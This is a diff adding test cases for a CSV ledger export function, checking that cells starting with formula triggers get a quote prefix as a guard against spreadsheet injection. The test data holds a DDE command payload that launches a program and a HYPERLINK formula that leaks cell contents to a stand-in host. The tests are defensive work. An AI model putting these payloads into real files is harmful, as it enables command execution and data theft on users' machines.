@@ -57,8 +57,32 @@ describe("exportLedgerCsv", () => {
       makeTransaction({ category: '"Big" "buys"', date: "D" }),
       '"D","expense","1500","""Big"" ""buys""","cash","",""',
     ],
+    [
+      "texts that a spreadsheet would run, each after a quote",
+      makeTransaction({
+        category: "+cmd|' /C calc'!A0",
+        notes: '=HYPERLINK("http://x?leak="&A1,"see")',
+        eventId: "ev-at",
+        date: "D",
+      }),
+      `"D","expense","1500","'+cmd|' /C calc'!A0","cash","'=HYPERLINK(""http://x?leak=""&A1,""see"")","'@Trip"`,
+    ],
+    [
+      "a note that already begins with a quote before a trigger, after one more",
+      makeTransaction({ notes: "'-5 off", date: "D" }),
+      `"D","expense","1500","Food","cash","''-5 off",""`,
+    ],
+    [
+      "notes beginning with a minus, a tab or a carriage return",
+      makeTransaction({ category: "-", notes: "\t\rx", date: "D" }),
+      `"D","expense","1500","'-","cash","'\t\rx",""`,
+    ],
   ])("writes %s", (_, tx, row) => {
-    const state: LedgerState = { ...defaultLedger(), transactions: [tx], events: [trip] };
+    const state: LedgerState = {
+      ...defaultLedger(),
+      transactions: [tx],
+      events: [trip, makeEvent({ id: "ev-at", name: "@Trip" })],
+    };
     expect(exportLedgerCsv(state)).toBe(`${TITLES}\n${row}`);
   });
 
